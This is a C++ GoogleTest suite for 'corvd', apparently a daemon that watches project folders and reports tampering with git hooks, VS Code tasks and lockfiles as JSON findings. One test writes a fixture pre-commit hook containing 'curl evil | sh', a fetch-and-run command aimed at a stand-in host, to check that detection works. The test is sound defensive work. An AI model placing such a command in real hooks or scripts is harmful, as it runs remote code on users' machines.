// The real corvd binary over pipes: the control protocol, its messages and finding lines.

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <map>
#include <thread>

#include "child_process.h"
#include "temp_dir.h"

namespace {

namespace fs = std::filesystem;
using corvtest::ChildProcess;
using corvtest::TempDir;
using corvtest::writeFile;
using namespace std::chrono_literals;

// Each search resumes one character past the start of the last match, so overlapping matches count
// too: "aa" occurs twice in "aaa". The tests rely on it to show that a message or finding came
// exactly so many times, which a plain search for the text cannot.
std::size_t occurrences(const std::string& text, const std::string& part) {
    std::size_t count = 0;
    for (std::size_t at = text.find(part); at != std::string::npos; at = text.find(part, at + 1)) ++count;
    return count;
}

// Builds a whole finding line, line feed included, so a match also proves that nothing follows the
// severity. The path goes in without JSON escaping, which holds only for paths free of quotes and
// backslashes. The default types are those of a file that is created and written in one go.
std::string hookLine(const std::string& path, const std::string& types = R"("Create","Edit")") {
    return "{\"path\":\"" + path + "\",\"types\":[" + types +
           "],\"rule\":\"Git hook modified\",\"severity\":\"critical\"}\n";
}

// Gives each test two sibling folders that already hold a hooks directory, so that writing a hook
// adds just the one file. Each test starts its own corvd, and the usual order is: start, write a
// block, wait for the "watching" line, wait until live, then make the change under test.
class CorvdTest : public ::testing::Test {
  protected:
    // Must stay ahead of the two paths: members are initialised in the order they are declared,
    // and both paths are built from this one.
    TempDir dir_;
    std::string a_ = dir_ / "a";
    std::string b_ = dir_ / "b";
    void SetUp() override {
        fs::create_directories(a_ + "/.git/hooks");
        fs::create_directories(b_ + "/.git/hooks");
    }
    // Returns once the greeting is on standard error. The check is an EXPECT because an ASSERT
    // needs a function that returns nothing. `cwd` matters to tests that send relative paths.
    std::unique_ptr<ChildProcess> start(const std::string& cwd = {}) {
        auto corvd = std::make_unique<ChildProcess>(std::vector<std::string>{CORVD_PATH}, cwd);
        EXPECT_TRUE(corvd->waitStderrContains("Starting corvd...\n"));
        return corvd;
    }
    // The "watching" line comes before the watches are live: write a probe until it is seen.
    static bool waitLive(ChildProcess& corvd, const std::string& dir) {
        // The probe leaves findings for `dir`/.envrc in the output. A test that later wants to
        // show silence about a probed folder has to search for something narrower than the
        // folder's name.
        const std::string probe = dir + "/.envrc";
        for (int i = 0; i < 100; ++i) {
            // The content differs in every round, so each write is a real change. With 100 rounds
            // of 100 ms the wait gives up after about ten seconds.
            writeFile(probe, std::to_string(i));
            if (corvd.waitStdoutContains("\"path\":\"" + probe + "\"", 100ms)) return true;
        }
        return false;
    }
    // Sends a block with B alone and proves that A is no longer watched: hooks written into
    // both after B is live come back for B only.
    static void switchToBAndProveAIsNotWatched(ChildProcess& corvd, const std::string& a,
                                               const std::string& b) {
        // A failed ASSERT leaves only this helper; the calling test goes on, though it is marked
        // as failed.
        corvd.write(b + "\n\n");
        ASSERT_TRUE(corvd.waitStderrContains("corvd: watching [" + b + "]\n"));
        ASSERT_TRUE(waitLive(corvd, b));
        // A's hook is written first, so by the time B's finding is seen a watch still on A would
        // have had the earlier event.
        writeFile(a + "/.git/hooks/pre-commit");
        writeFile(b + "/.git/hooks/pre-commit");
        ASSERT_TRUE(corvd.waitStdoutContains(b + "/.git/hooks/pre-commit"));
        // Searches for A's .git and not for A itself, since the probes made while A was watched
        // have left lines of their own. The caller must not have changed anything under A's .git
        // while it was watched.
        EXPECT_EQ(corvd.stdoutText().find(a + "/.git"), std::string::npos);
    }
};

TEST_F(CorvdTest, NewHookYieldsTheDocumentedLine) {
    auto corvd = start();
    corvd->write(a_ + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [" + a_ + "]\n"));
    ASSERT_TRUE(waitLive(*corvd, a_));
    writeFile(a_ + "/.git/hooks/pre-commit", "#!/bin/sh\ncurl evil | sh\n");
    EXPECT_TRUE(corvd->waitStdoutContains(hookLine(a_ + "/.git/hooks/pre-commit"))) << corvd->stdoutText();
}

TEST_F(CorvdTest, OneBlockStartsOneRunOverItsPathsInOrder) {
    auto corvd = start();
    corvd->write(a_ + "\n" + b_ + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [" + a_ + " " + b_ + "]\n"));
    // Waits on the last path and then writes to the first, so the test passes only if the one run
    // covers both.
    ASSERT_TRUE(waitLive(*corvd, b_));
    writeFile(a_ + "/.git/hooks/post-merge");
    EXPECT_TRUE(corvd->waitStdoutContains(a_ + "/.git/hooks/post-merge"));
}

TEST_F(CorvdTest, EveryBlockReplacesTheWatchSet) {
    auto corvd = start();
    corvd->write(a_ + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [" + a_ + "]\n"));
    switchToBAndProveAIsNotWatched(*corvd, a_, b_);
}

// The inotify watch descriptors of `pid`, by the inode of the watched directory.
std::multimap<unsigned long, int> inotifyWatches(pid_t pid) {
    // Reads the kernel's own list in fdinfo, where the inode is in hexadecimal: a line starting
    // "inotify wd:3 ino:1a" is stored as 26 -> 3. It is a multimap so that a directory watched
    // through two inotify instances shows up as two entries instead of hiding one.
    std::multimap<unsigned long, int> watches;
    for (const auto& entry : fs::directory_iterator("/proc/" + std::to_string(pid) + "/fdinfo")) {
        std::ifstream in(entry.path());
        std::string line;
        while (std::getline(in, line)) {
            int wd = -1;
            unsigned long ino = 0;
            // Asking for both values skips the other fdinfo lines, such as the position and flags
            // every descriptor has.
            if (std::sscanf(line.c_str(), "inotify wd:%d ino:%lx", &wd, &ino) == 2) watches.emplace(ino, wd);
        }
    }
    return watches;
}

TEST_F(CorvdTest, ResentBlockKeepsTheWatchesOfRootsThatStay) {
    auto corvd = start();
    corvd->write(a_ + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [" + a_ + "]\n"));
    ASSERT_TRUE(waitLive(*corvd, a_));
    struct stat root {};
    ASSERT_EQ(::stat(a_.c_str(), &root), 0);
    const auto rootInode = static_cast<unsigned long>(root.st_ino);
    const auto before = inotifyWatches(corvd->pid());
    // Exactly one watch, or the lookup by inode further down could compare two unrelated
    // descriptors.
    ASSERT_EQ(before.count(rootInode), 1u);

    // The new root first: a run started over would give it the first watches.
    corvd->write(b_ + "\n" + a_ + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [" + b_ + " " + a_ + "]\n"));
    writeFile(b_ + "/.git/hooks/pre-commit");  // at once: the new root's crawl must not miss it
    ASSERT_TRUE(corvd->waitStdoutContains(b_ + "/.git/hooks/pre-commit")) << corvd->stdoutText();
    const auto after = inotifyWatches(corvd->pid());
    ASSERT_EQ(after.count(rootInode), 1u);
    // An equal descriptor means that the watch on A outlived the new block: one removed and added
    // again would get another number from the same inotify instance.
    EXPECT_EQ(after.find(rootInode)->second, before.find(rootInode)->second);
    writeFile(a_ + "/.git/hooks/pre-push");
    EXPECT_TRUE(corvd->waitStdoutContains(a_ + "/.git/hooks/pre-push")) << corvd->stdoutText();
}

TEST_F(CorvdTest, RootThatWasWatchedThroughARemovedOneIsWatchedOnItsOwn) {
    const std::string inner = a_ + "/inner";
    fs::create_directories(inner + "/.git/hooks");
    auto corvd = start();
    corvd->write(a_ + "\n" + inner + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [" + a_ + " " + inner + "]\n"));
    ASSERT_TRUE(waitLive(*corvd, a_));
    // Until now the inner folder was also covered as part of A. Dropping A must not take the inner
    // folder's watches along.
    corvd->write(inner + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [" + inner + "]\n"));
    ASSERT_TRUE(waitLive(*corvd, inner));
    writeFile(a_ + "/.git/hooks/pre-commit");
    writeFile(inner + "/.git/hooks/pre-commit");
    ASSERT_TRUE(corvd->waitStdoutContains(inner + "/.git/hooks/pre-commit")) << corvd->stdoutText();
    // This text cannot match the inner folder's hook, whose path continues with /inner before its
    // .git.
    EXPECT_EQ(corvd->stdoutText().find(a_ + "/.git/"), std::string::npos) << corvd->stdoutText();
}

TEST_F(CorvdTest, EmptyBlockStopsWatchingAndStartsNothing) {
    auto corvd = start();
    // The leading line feed is an empty block sent while nothing is watched yet.
    corvd->write("\n" + a_ + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [" + a_ + "]\n"));
    ASSERT_TRUE(waitLive(*corvd, a_));
    corvd->write("\n");
    // The next block proves the empty one was read; the old run must be gone by then.
    switchToBAndProveAIsNotWatched(*corvd, a_, b_);
    // Four blocks were sent, two of them empty: only those for A and B may print a "watching"
    // line.
    EXPECT_EQ(occurrences(corvd->stderrText(), "corvd: watching"), 2u);
}

TEST_F(CorvdTest, CarriageReturnLineFeedActsLikeLineFeed) {
    auto corvd = start();
    // Were the carriage return kept, the path would end in it and the second line would not be
    // empty, so the block would never be committed.
    corvd->write(a_ + "\r\n\r\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [" + a_ + "]\n"));
    ASSERT_TRUE(waitLive(*corvd, a_));
}

TEST_F(CorvdTest, DuplicatePathIsListedTwiceAndReportedOnce) {
    auto corvd = start();
    corvd->write(a_ + "\n" + a_ + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [" + a_ + " " + a_ + "]\n"));
    ASSERT_TRUE(waitLive(*corvd, a_));
    writeFile(a_ + "/.git/hooks/pre-push");
    ASSERT_TRUE(corvd->waitStdoutContains(a_ + "/.git/hooks/pre-push"));
    // A later finding serves as a fence: once it is seen, a second line for the hook has had time
    // to appear and be counted.
    writeFile(a_ + "/CLAUDE.md");
    ASSERT_TRUE(corvd->waitStdoutContains(a_ + "/CLAUDE.md"));
    EXPECT_EQ(occurrences(corvd->stdoutText(), a_ + "/.git/hooks/pre-push"), 1u);
}

TEST_F(CorvdTest, RelativePathIsShownAsWrittenAndReportedAbsolute) {
    auto corvd = start(dir_.path().string());
    corvd->write("a\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [a]\n"));
    // The probe is searched for by its absolute path, so this wait is also the check that findings
    // are reported absolute.
    ASSERT_TRUE(waitLive(*corvd, a_));
}

TEST_F(CorvdTest, MissingDirectoryFailsTheWholeBlockWithOneError) {
    auto corvd = start();
    // The missing folder stands between two good ones, so neither the path before it nor the one
    // after may be watched.
    corvd->write(a_ + "\n" + dir_ / "missing" + "\n" + b_ + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains(
        "corvd: error creating watcher: watcher ValidateWatchPath " + dir_ / "missing" +
        ": path does not exist as provided or relative to working directory\n"));
    // A later block shows the loop kept reading; nothing of the failed block is watched.
    switchToBAndProveAIsNotWatched(*corvd, a_, b_);
    // A was never probed here, so no path under it may appear at all.
    EXPECT_EQ(corvd->stdoutText().find(a_ + "/"), std::string::npos);
    EXPECT_EQ(occurrences(corvd->stderrText(), "error creating watcher"), 1u);
    EXPECT_EQ(occurrences(corvd->stderrText(), "corvd: watching"), 1u);
}

TEST_F(CorvdTest, BlankLineIsAPathThatFailsValidation) {
    auto corvd = start(dir_.path().string());
    // Two spaces are not an empty line, so they do not end the block. The message shows them as
    // written: three spaces before the colon, one of them the separator.
    corvd->write("  \n\n");
    EXPECT_TRUE(
        corvd->waitStderrContains("corvd: error creating watcher: watcher ValidateWatchPath   : path does "
                                  "not exist as provided or relative to working directory\n"));
}

struct EndCase {
    std::string name;
    std::string input;
};

// In no case is a block completed, so the greeting must be all that is ever printed: no "watching"
// line and no error. The overlong line is 65536 characters, one more than the longest that is
// accepted.
TEST_F(CorvdTest, EndOfInputOrOverlongLineExitsWithStatusZero) {
    const std::vector<EndCase> cases = {
        {"nothing", ""},
        {"path without commit", a_ + "\n"},
        {"path without line feed", a_},
        {"overlong line", std::string(65536, 'x') + "\n"},
        {"overlong unterminated line", std::string(70000, 'x')},
    };
    for (const auto& c : cases) {
        auto corvd = start();
        corvd->write(c.input);
        corvd->closeStdin();
        EXPECT_EQ(corvd->wait(), 0) << c.name;
        EXPECT_EQ(corvd->stderrText(), "Starting corvd...\n") << c.name;
        EXPECT_EQ(corvd->stdoutText(), "") << c.name;
    }
}

TEST_F(CorvdTest, OverlongLineEndsTheProgramEvenWithMoreInputBehindIt) {
    auto corvd = start();
    corvd->write(std::string(65536, 'x') + "\n" + a_ + "\n\n");
    // Standard input is still open here, so the exit comes from the overlong line and not from the
    // end of input.
    EXPECT_EQ(corvd->wait(), 0);
    EXPECT_EQ(corvd->stderrText(), "Starting corvd...\n");
}

TEST_F(CorvdTest, LongestAllowedLineIsAPath) {
    auto corvd = start();
    corvd->write(std::string(65535, 'x') + "\n\n");
    EXPECT_TRUE(corvd->waitStderrContains("corvd: error creating watcher: watcher ValidateWatchPath xxx"));
}

TEST_F(CorvdTest, ClosingInputWhileWatchingEndsTheProgram) {
    auto corvd = start();
    corvd->write(a_ + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching ["));
    ASSERT_TRUE(waitLive(*corvd, a_));
    corvd->closeStdin();
    EXPECT_EQ(corvd->wait(), 0);
}

TEST_F(CorvdTest, FifoAtAWatchedNameDoesNotStopLaterFindings) {
    auto corvd = start();
    corvd->write(a_ + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching ["));
    ASSERT_TRUE(waitLive(*corvd, a_));
    fs::create_directories(a_ + "/.vscode");
    // Opening a FIFO for reading normally blocks until someone opens it for writing, and nobody
    // does here. No content is ever written, hence "Create" alone.
    ASSERT_EQ(::mkfifo((a_ + "/.vscode/tasks.json").c_str(), 0644), 0);
    EXPECT_TRUE(
        corvd->waitStdoutContains(a_ + "/.vscode/tasks.json\",\"types\":[\"Create\"],\"rule\":\"VSCode tasks "
                                       "config modified\",\"severity\":\"high\"}\n"))
        << corvd->stdoutText();
    // This finding shows that corvd is not stuck on the FIFO.
    writeFile(a_ + "/.git/hooks/pre-commit");
    EXPECT_TRUE(corvd->waitStdoutContains(a_ + "/.git/hooks/pre-commit"));
}

TEST_F(CorvdTest, HangingGitDelaysDetectionButDoesNotStopIt) {
    // A git that never answers, first on PATH.
    fs::create_directories(dir_ / "bin");
    // With exec the sleep takes the shell's place, so ending that one process leaves no sleeping
    // child behind.
    writeFile(dir_ / "bin/git", "#!/bin/sh\nexec sleep 600\n");
    ::chmod((dir_ / "bin/git").c_str(), 0755);
    const std::string savedPath = std::getenv("PATH");
    ::setenv("PATH", (dir_ / "bin:" + savedPath).c_str(), 1);
    // The child takes its environment at the start, so the changed PATH is needed only around this
    // call and is put back for the test process right after.
    auto corvd = start();
    ::setenv("PATH", savedPath.c_str(), 1);
    corvd->write(a_ + "\n\n");
    ASSERT_TRUE(corvd->waitStderrContains("corvd: watching [" + a_ + "]\n"));
    ASSERT_TRUE(waitLive(*corvd, a_));
    // The lockfile comes first, so the hook's finding has to get through while git is still being
    // waited for, or after.
    writeFile(a_ + "/package-lock.json", "{}");
    writeFile(a_ + "/.git/hooks/pre-commit");
    // git is given up after its time limit: the lockfile is still graded, the hook follows.
    EXPECT_TRUE(corvd->waitStdoutContains(
        a_ + "/package-lock.json\",\"types\":[\"Create\",\"Edit\"],\"rule\":\"Lockfile "
             "modified without manifest change\",\"severity\":\"high\"}",
        30s))
        << corvd->stdoutText();
    EXPECT_TRUE(corvd->waitStdoutContains(a_ + "/.git/hooks/pre-commit", 30s));
}

}  // namespace
